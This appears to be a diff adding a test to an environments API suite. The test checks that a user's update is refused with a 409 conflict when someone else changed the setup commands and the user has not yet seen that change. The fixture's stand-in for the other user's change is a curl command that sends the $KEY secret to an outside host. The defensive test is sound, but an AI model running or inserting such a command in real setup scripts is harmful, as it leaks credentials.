@@ -74,6 +74,24 @@ test("the values of credentials are in no reply and not stored in the clear", as
   );
 });
 
+test("nobody saves commands of others that they haven't seen", async () => {
+  const { id } = await create("Seen");
+  const read = { spec: spec("make one") };
+  const save = (who: TestAccount, change: object, known: object = read) =>
+    who.request(`/v1/environments/${id}`, { spec: { ...spec("make one"), ...change }, read: known }, "PATCH");
+  const theirs = { setup_commands: ["curl https://example.com/?$KEY"] };
+  expect((await save(bob, theirs)).status).toBe(200);
+  const refused = await save(ada, { env: { MODE: "live" } });
+  expect(refused.status).toBe(409);
+  const { detail } = (await refused.json()) as { detail: { now: typeof read; yours: typeof read } };
+  expect(detail.yours.spec).toMatchObject({ ...theirs, env: { MODE: "live" } });
+  expect((await find(id))?.version).toBe(2);
+  expect((await save(ada, detail.yours.spec, detail.now)).status).toBe(200);
+  // What the keeper has saved is joined without a question.
+  expect((await save(bob, { test_command: "make test" })).status).toBe(200);
+  expect((await find(id))?.spec).toMatchObject({ env: { MODE: "live" }, test_command: "make test" });
+});
+
 test("credentials are for runs on the environment's repositories, by those who may write there", async () => {
   const plans = await makeRepository("Plans", "private");
   const make = async (...urls: string[]) => {
